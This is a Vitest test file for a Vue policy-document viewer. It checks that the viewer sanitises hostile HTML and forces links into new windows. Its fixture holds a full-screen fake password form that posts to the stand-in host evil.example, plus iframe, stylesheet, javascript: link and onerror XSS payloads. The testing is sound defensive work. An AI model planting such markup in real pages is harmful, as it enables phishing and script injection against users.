import { afterEach, describe, expect, it, vi } from 'vitest';
import { mount } from '@vue/test-utils';
import PolicyDocument from './PolicyDocument.vue';

// A document built to take the screen over: a fixed full-screen form that posts a password
// elsewhere, style of its own, frames and objects, links that would replace the app.
const HOSTILE = `
<style>.pd-close{display:none}</style>
<link rel="stylesheet" href="http://evil.example/x.css">
<form action="http://evil.example/steal" method="post" style="position:fixed;inset:0;z-index:99999">
  <label>请重新输入密码<input type="password" name="pw"></label>
  <select name="s"><option>一</option></select><textarea name="t"></textarea>
  <button type="submit" formaction="http://evil.example/b">确定</button>
</form>
<p class="van-overlay" id="app" style="position:fixed">正文<b>加粗</b></p>
<iframe src="http://evil.example/"></iframe><object data="x.swf"></object><embed src="y.swf">
<a href="http://gov.example/doc" target="_self">政策原文</a>
<a href="javascript:alert(1)">脚本</a><a href="/pages/login/login">站内</a><a href="#top">锚点</a>
<img src="http://gov.example/a.png" onerror="alert(1)">`;

function render(content: string) {
  return mount(PolicyDocument, { props: { show: true, title: '文件', content } });
}

describe('a policy document', () => {
  afterEach(() => vi.restoreAllMocks());

  it('keeps its text and pictures but no form, control, style, frame or object', () => {
    const body = render(HOSTILE).find('.pd-content').element;
    for (const tag of ['style', 'link', 'form', 'input', 'select', 'option', 'textarea', 'button', 'iframe', 'object', 'embed']) {
      expect(body.querySelectorAll(tag)).toHaveLength(0);
    }
    expect(body.querySelectorAll('[style], [class], [id], [name], [onerror], [formaction]')).toHaveLength(0);
    expect(body.textContent).toContain('请重新输入密码');
    expect(body.querySelector('b')?.textContent).toBe('加粗');
    expect(body.querySelector('img')?.getAttribute('src')).toBe('http://gov.example/a.png');
  });

  it('keeps only web links, each opening a new browsing context', () => {
    const links = [...render(HOSTILE).find('.pd-content').element.querySelectorAll('a')];
    expect(links.map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')])).toEqual([
      ['政策原文', 'http://gov.example/doc', '_blank', 'noopener noreferrer'],
      ['脚本', null, null, null],
      ['站内', null, null, null],
      ['锚点', null, null, null],
    ]);
  });

  it('a tapped link never navigates the app: a web link goes to a new window', async () => {
    const opened = vi.spyOn(window, 'open').mockReturnValue(null);
    const doc = render('<a href="http://gov.example/doc"><span>政策原文</span></a><a>无地址</a>');
    const [web, bare] = doc.findAll('.pd-content a');
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true });
    web!.find('span').element.dispatchEvent(tap);
    expect(tap.defaultPrevented).toBe(true);
    expect(opened).toHaveBeenCalledWith('http://gov.example/doc', '_blank', 'noopener,noreferrer');
    await bare!.trigger('click');
    expect(opened).toHaveBeenCalledTimes(1);
  });
});
